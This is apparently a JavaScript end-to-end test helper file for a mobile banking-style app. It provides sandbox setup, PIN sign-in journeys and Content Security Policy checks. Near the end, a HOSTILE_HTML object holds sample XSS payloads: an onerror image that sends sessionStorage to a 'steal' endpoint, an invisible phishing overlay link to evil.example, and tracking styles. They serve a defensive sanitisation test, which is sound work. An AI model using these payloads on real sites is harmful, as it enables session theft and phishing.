import assert from 'node:assert/strict';
import { mkdir } from 'node:fs/promises';
import { dirname, join } from 'node:path';
import { after, afterEach, before, beforeEach } from 'node:test';
import { fileURLToPath } from 'node:url';

import { expectAccessible } from './a11y.mjs';
import { launchBrowser } from './browser.mjs';

export const APP_URL = process.env.E2E_APP_URL ?? 'http://127.0.0.1:8081';
export const SANDBOX_URL = process.env.E2E_SANDBOX_URL ?? 'http://127.0.0.1:8787';

/** The version fields every request body carries, as they appear in its raw JSON. */
export const VERSION = '"versionCode":"51","versionName":"aos-51.0"';
/** The seeded customer most journeys sign in as. */
export const DEMO_EMAIL = 'demo@quorvel.example';
/** A device store with nothing in it. */
export const EMPTY_STORE = { plain: {}, secure: {} };

export async function sandbox(path, body) {
  const res = await fetch(SANDBOX_URL + '/__sandbox' + path, {
    method: body === undefined ? 'GET' : 'POST',
    headers: { 'content-type': 'application/json' },
    body: body === undefined ? undefined : JSON.stringify(body),
  });
  if (!res.ok) throw new Error(`sandbox ${path}: ${res.status}`);
  const text = await res.text();
  return text ? JSON.parse(text) : null;
}

export const resetSandbox = () => sandbox('/reset', {});

/** The demo customer as the sandbox holds it, changed in place by `change`. */
export async function changeDemo(change) {
  const state = await sandbox('/state');
  const demo = state.customers.find((c) => c.email === DEMO_EMAIL);
  change(demo);
  await sandbox('/customers', demo);
}
export const queueReply = (reply) => sandbox('/queue', reply);
export const receivedRequests = async (path) =>
  (await sandbox('/requests' + (path ? '?path=' + encodeURIComponent(path) : ''))) ?? [];

/**
 * One browser for a journey file and a fresh page (own storage) per test.
 * `ctx.page` is the page of the running test. `contextOptions` go to every page's
 * browser context (a phone: `{ isMobile: true, hasTouch: true }`).
 */
export function setupBrowser(contextOptions = {}) {
  const ctx = { browser: null, context: null, page: null, errors: [], violations: [] };
  before(async () => {
    ctx.browser = await launchBrowser();
  });
  beforeEach(async () => {
    await ctx.context?.close();
    await resetSandbox();
    ctx.context = await ctx.browser.newContext({ viewport: { width: 390, height: 844 }, ...contextOptions });
    ctx.violations = [];
    // Anything the page's Content Security Policy refuses fails the journey that caused it.
    await ctx.context.exposeBinding('__reportPolicyViolation', (_source, v) => ctx.violations.push(v));
    await ctx.context.addInitScript(() =>
      document.addEventListener(
        'securitypolicyviolation',
        (e) => window.__reportPolicyViolation(`${e.effectiveDirective} refused ${e.blockedURI}`),
        true,
      ),
    );
    ctx.page = await ctx.context.newPage();
    ctx.errors = [];
    ctx.page.on('pageerror', (e) => ctx.errors.push(String(e)));
  });
  afterEach(() => {
    assert.deepEqual(ctx.violations, [], 'the page broke its Content Security Policy');
  });
  after(async () => {
    await ctx.context?.close();
    await ctx.browser?.close();
  });
  return ctx;
}

/**
 * Seeds the device store before the app loads: plain keys go to localStorage as
 * the app encodes them (JSON values), credentials to sessionStorage.
 */
export async function seedDeviceStore(page, { plain = {}, secure = {} }) {
  await page.addInitScript(
    ([p, s]) => {
      if (sessionStorage.getItem('__seeded')) return;
      sessionStorage.setItem('__seeded', '1');
      for (const [k, v] of Object.entries(p)) localStorage.setItem(k, JSON.stringify(v));
      for (const [k, v] of Object.entries(s)) sessionStorage.setItem(k, v);
    },
    [plain, secure],
  );
}

export async function readDeviceStore(page) {
  return page.evaluate(() => {
    const plain = {};
    for (let i = 0; i < localStorage.length; i++) {
      const k = localStorage.key(i);
      plain[k] = localStorage.getItem(k);
    }
    const secure = {};
    for (let i = 0; i < sessionStorage.length; i++) {
      const k = sessionStorage.key(i);
      if (k !== '__seeded') secure[k] = sessionStorage.getItem(k);
    }
    return { plain, secure };
  });
}

export const byTestId = (page, id) => page.locator(`[data-testid="${id}"]`);

/** Where journeys leave pictures of drawn details for a reviewer (never compared by pixels). */
export const SHOTS_DIR = process.env.E2E_SHOTS_DIR ?? join(dirname(fileURLToPath(import.meta.url)), 'shots');

/** Saves a picture of a page or of one element as SHOTS_DIR/`name`.png. */
export async function shotForReview(target, name) {
  await mkdir(SHOTS_DIR, { recursive: true });
  await target.screenshot({ path: join(SHOTS_DIR, `${name}.png`), animations: 'disabled' });
}

/** A stored customer record as the app keeps it (without the session key). */
export function storedUser(overrides = {}) {
  return JSON.stringify({
    type: 'success',
    message: 'Login successful',
    show_kycs: '0',
    kyc_status: 'Approved',
    verification_code: null,
    customer_name: 'Demo Customer',
    customer_email: DEMO_EMAIL,
    customer_phone: '+15550100',
    customer_country: 'US',
    customer_prof_img: null,
    session_key: null,
    has_pincode: true,
    customer_lang: 'en',
    ...overrides,
  });
}

/**
 * A signed-in device that has passed the PIN: the sandbox knows the session, the
 * device holds key and record (and `morePlain`'s entries), and the shell is the only
 * page. Answers the key.
 */
export async function enterShell(ctx, email = DEMO_EMAIL, morePlain = {}) {
  const { session_key } = await sandbox('/sessions', { email });
  await seedDeviceStore(ctx.page, {
    plain: { userDetails: storedUser({ customer_email: email }), ...morePlain },
    secure: { session_key },
  });
  await ctx.page.goto(APP_URL);
  const pin = byTestId(ctx.page, 'pin-input').last();
  await byTestId(ctx.page, 'enter-pin-screen').last().waitFor({ timeout: 15000 });
  await ctx.page.waitForFunction(() => !document.querySelector('[data-testid="loading-widget"]'));
  await pin.click();
  await pin.pressSequentially('123456');
  await ctx.page.waitForFunction(() => JSON.stringify(window.__quorvel?.routeNames()) === '["DashboardTab"]');
  return session_key;
}

/** Waits until the root stack holds exactly the routes `names`, in order. */
export const untilRoutes = (page, names) =>
  page.waitForFunction(
    (expected) => JSON.stringify(window.__quorvel?.routeNames() ?? []) === JSON.stringify(expected),
    names,
  );

/** Waits until the sandbox has received `n` requests on `path`, then checks there are no more. */
export async function untilRequestCount(page, path, n) {
  for (let i = 0; i < 200 && (await receivedRequests(path)).length < n; i++) await page.waitForTimeout(50);
  const got = (await receivedRequests(path)).length;
  if (got !== n) throw new Error(`${path}: ${got} requests, not ${n}`);
}

/**
 * The small tools most journeys define: a call of the app's test hook, the topmost
 * element of a test ID (steps stay rendered below the next one), waiting for it to show
 * or to leave, waiting for the loaders to go, the root stack's route names (and waiting
 * for them), the raw bodies the sandbox received on a path, and the ways to Login and to
 * PIN entry.
 */
export function journeyTools(ctx) {
  const top = (id) => byTestId(ctx.page, id).last();
  const hook = (name, ...args) => ctx.page.evaluate(([n, a]) => window.__quorvel[n](...a), [name, args]);
  const shown = (id) => top(id).waitFor({ timeout: 15000 });
  const noCover = () => ctx.page.waitForFunction(() => !document.querySelector('[data-testid="loading-cover"]'));
  return {
    hook,
    top,
    shown,
    gone: (id) => byTestId(ctx.page, id).first().waitFor({ state: 'detached' }),
    untilIdle: () => ctx.page.waitForFunction(() => !document.querySelector('[data-testid="loading-widget"]')),
    noCover,
    /** Signed in and past the PIN: Home, loaded. Answers the session key. */
    openHome: async (morePlain = {}) => {
      const key = await enterShell(ctx, DEMO_EMAIL, morePlain);
      await shown('home-screen');
      await ctx.page.waitForFunction(() => !document.querySelector('[data-testid="loading-widget"]'));
      return key;
    },
    /** From Home: the drawer, Settings, then Language. */
    openLanguageFromSettings: async () => {
      await top('home-menu').click();
      await top('drawer-settings').click();
      await shown('settings-screen');
      await top('settings-language').click();
      await shown('language-screen');
    },
    /** A fresh start on a device that holds nothing: the Login page. */
    openLogin: async () => {
      await ctx.page.goto(APP_URL);
      await shown('login-screen');
    },
    /** The demo customer signed in on this device: PIN entry, ready for digits. */
    signedInAtPinEntry: async () => {
      const { session_key } = await sandbox('/sessions', { email: DEMO_EMAIL });
      await seedDeviceStore(ctx.page, { plain: { userDetails: storedUser() }, secure: { session_key } });
      await ctx.page.goto(APP_URL);
      await shown('enter-pin-screen');
      await noCover();
    },
    /** Digits typed from the keyboard into the PIN field on top. */
    typePin: async (digits) => {
      await top('pin-input').focus();
      await ctx.page.keyboard.type(digits);
    },
    routeNames: () => hook('routeNames'),
    untilRoutes: (expected) => untilRoutes(ctx.page, expected),
    /**
     * The root stack comes to hold `expected` within five seconds (dialogs and screens come
     * and go with a short fade); if not, the assertion shows what it holds.
     */
    expectRoutes: async (expected) => {
      const deadline = Date.now() + 5000;
      let names;
      while (Date.now() < deadline) {
        names = await hook('routeNames');
        if (JSON.stringify(names) === JSON.stringify(expected)) return;
        await ctx.page.waitForTimeout(50);
      }
      assert.deepEqual(names, expected);
    },
    bodies: async (path) => (await receivedRequests(path)).map((r) => r.raw),
    /** The topmost shell's drawer comes to be open (`true`: its menu in reach, the page not) or closed. */
    untilDrawer: (open) =>
      ctx.page.waitForFunction((wanted) => {
        const menus = document.querySelectorAll('[data-testid="shell-drawer-menu"]');
        return menus.length > 0 && !menus[menus.length - 1].inert === wanted;
      }, open),
  };
}

/**
 * Markup an attacker in control of one server text would send: a split tag that once ran
 * script with the session in reach, an invisible link over the whole page, styling and
 * pictures that load from elsewhere, and a sheet that lifts its block over the app.
 */
export const HOSTILE_HTML = {
  splitTag:
    `<p>Pay by bank transfer.</p><<x>img src=x onerror="fetch('http://127.0.0.1:9502/steal?'+` +
    `encodeURIComponent(JSON.stringify(sessionStorage)));window.__pwned=1">`,
  overlay:
    '<a href="https://evil.example/phish" style="position:fixed;top:-100vh;left:-100vw;width:300vw;' +
    'height:300vh;z-index:2147483647;opacity:0">.</a>',
  tracking:
    '<p style="background-image:u\\72l(http://evil.example/track.png)">Tracked</p>' +
    `<p style="background-image:image-set('http://evil.example/imgset.png' 1x)">Set</p>` +
    '<img src="http://evil.example/t.png" alt="t"><img src="about:///x" alt="a">',
  hostSheet: '<style>:host{position:fixed;inset:0;z-index:2147483647} p{position:fixed;top:0}</style>',
};

/** Records and stops every request the page sends to another origin than the app's. */
export async function watchOutsideRequests(page) {
  const outside = [];
  const own = new URL(APP_URL).origin;
  await page.route('**/*', (route) => {
    const url = route.request().url();
    if (/^(data|blob):/.test(url) || new URL(url).origin === own) return route.continue();
    outside.push(url);
    return route.abort();
  });
  return outside;
}

/** What is drawn at the centre of a control is the control itself: nothing covers it. */
export async function expectUncovered(page, id) {
  const control = byTestId(page, id).last();
  await control.scrollIntoViewIfNeeded();
  const cover = await control.evaluate((el) => {
    const r = el.getBoundingClientRect();
    const hit = document.elementFromPoint(r.left + r.width / 2, r.top + r.height / 2);
    return hit && (hit === el || el.contains(hit)) ? null : (hit?.outerHTML ?? 'nothing').slice(0, 200);
  });
  assert.equal(cover, null, `${id} is covered`);
}

/**
 * After hostile server HTML has been shown: no script of it ran, no request left for another
 * host, the given controls are uncovered at their centre, and the page passes axe.
 */
export async function expectInertPage(ctx, outside, controls, name) {
  // Time for a picture's error event or a fetch to fire, had anything of it been kept.
  await ctx.page.waitForTimeout(500);
  assert.equal(await ctx.page.evaluate(() => window.__pwned ?? null), null);
  for (const id of controls) await expectUncovered(ctx.page, id);
  assert.deepEqual(outside, []);
  await expectAccessible(ctx.page, name);
  assert.deepEqual(ctx.errors, []);
}
